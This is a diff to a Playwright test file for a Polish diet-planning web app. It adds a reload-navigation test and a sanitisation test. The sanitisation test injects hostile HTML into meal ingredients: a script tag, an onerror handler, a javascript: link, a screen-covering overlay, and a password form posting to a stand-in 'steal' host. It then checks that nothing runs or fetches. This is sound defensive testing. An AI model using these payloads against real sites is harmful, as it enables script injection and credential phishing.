@@ -1,4 +1,5 @@
-import { expect, test, type Locator, type Page } from '@playwright/test';
+import type { Locator, Page } from '@playwright/test';
+import { expect, test } from './fixtures';
 import { go, login, openApp, pressBack, SERVICE, serviceData, startLoggedIn } from './helpers';
 
 const TIMES = ['08:00', '11:00', '14:00', '17:00', '20:00'];
@@ -213,19 +214,58 @@ test('a meal notification opens its meal, also of a plan other than the one held
   );
 });
 
-test('ingredients with a script and an image handler show their table and run nothing', async ({ page }) => {
+test('a reload on the day screen draws it from the database; back climbs to its week and the plan list', async ({
+  page,
+}) => {
+  await page.clock.install({ time: new Date('2026-03-03T13:00:00+01:00') });
+  await loginWithPlans(page);
+  await go(page, '#app/diet_day/11/2');
+  await expect(overlay(page)).toBeHidden();
+  await page.reload();
+
+  await expect(page).toHaveURL(/#\/app\/diet_day\/11\/2$/);
+  await expect(overlay(page)).toBeHidden();
+  const active = page.locator('.swiper-slide-active');
+  await expect(active.locator('.day-divider')).toHaveText('Środa');
+  await expect(active.locator('ion-item.meal-item').first()).toContainText('Placuszki bananowe');
+  await expect(page.locator('.swiper-pagination-bullet')).toHaveCount(7);
+
+  // No history after the reload: back goes one level up, to the day's own week.
+  await page.getByRole('button', { name: 'Wstecz' }).click();
+  await expect(page).toHaveURL(/#\/app\/diet_week\/11$/);
+  await expect(page.locator('.week-divider')).toContainText('2026-03-09 - 2026-03-15');
+  await pressBack(page);
+  await expect(page).toHaveURL(/#\/app\/diet$/);
+  await expect(page.locator('ion-item.plan-item')).toHaveCount(2);
+  await pressBack(page);
+  await expect(page.getByRole('link', { name: 'Moja dieta' })).toBeVisible();
+});
+
+test('hostile ingredients show their table and text only: nothing runs, covers the screen, asks or fetches', async ({
+  page,
+}) => {
   const evil = plan(12, '2026-03-02', '2026-03-08');
   evil.meals_list[1].meals[0].ingredients =
     TABLE +
     '<script>window.__pwned = 1</script><img src="brak.png" onerror="window.__pwned = 2">' +
-    '<a href="javascript:window.__pwned = 3">przepis</a>';
+    '<a href="javascript:window.__pwned = 3">przepis</a>' +
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Wygrałeś nagrodę!</div>' +
+    '<form action="http://example.invalid/steal"><input type="password" name="p"><button>Zaloguj</button></form>' +
+    '<p><a href="http://example.invalid/">Strona sklepu</a></p>' +
+    '<img src="http://example.invalid/pixel.png">' +
+    '<table background="http://example.invalid/bg.png"><tr><td style="background:url(http://example.invalid/u.png)">Sól</td></tr></table>';
   await serviceData(page, { plans: [evil], shopping: SHOPPING });
+  const foreign: string[] = [];
+  page.on('request', (request) => {
+    if (!request.url().startsWith('http://127.0.0.1:') && !request.url().startsWith('data:'))
+      foreign.push(request.url());
+  });
   await page.clock.install({ time: new Date('2026-03-03T07:00:00+01:00') });
   await loginWithPlans(page);
   await go(page, '#app/diet_meal/12/1/0');
 
   const ingredients = card(page).locator('.ingredients');
-  await expect(ingredients.locator('table')).toBeVisible();
+  await expect(ingredients.locator('table').first()).toBeVisible();
   const header = ingredients.locator('th').first();
   await expect(header).toHaveCSS('font-weight', '700');
   await expect(header).toHaveCSS('text-align', 'center');
@@ -236,11 +276,22 @@ test('ingredients with a script and an image handler show their table and run no
   ]);
   expect(widths[0]).toBeCloseTo(widths[1], 0);
 
-  await expect(ingredients.locator('img')).toHaveCount(1);
-  await page.waitForFunction(() => document.querySelector<HTMLImageElement>('.ingredients img')?.complete);
+  // Texts stay, as text; no element that could run, ask, lead away or fetch.
+  await expect(ingredients).toContainText('Wygrałeś nagrodę!');
+  await expect(ingredients).toContainText('Strona sklepu');
+  await expect(ingredients.locator('img, a, form, input, button, [style]')).toHaveCount(0);
+  expect(await ingredients.innerHTML()).not.toMatch(/script|onerror|javascript:|example\.invalid|style=/);
+  // The header is still on top: nothing covers the screen.
+  const onTop = await page.evaluate(() => {
+    const bar = document.querySelector('ion-header.app-header')!.getBoundingClientRect();
+    return document.elementFromPoint(bar.x + 10, bar.y + bar.height / 2)?.closest('ion-header') !== null;
+  });
+  expect(onTop).toBe(true);
   await ingredients.getByText('przepis').click();
+  await ingredients.getByText('Strona sklepu').click();
+  await expect(page).toHaveURL(/#\/app\/diet_meal\/12\/1\/0$/);
   expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
-  expect(await ingredients.innerHTML()).not.toMatch(/script|onerror|javascript:/);
+  expect(foreign).toEqual([]);
 });
 
 test('"odśwież" refreshes behind the waiting overlay', async ({ page }) => {
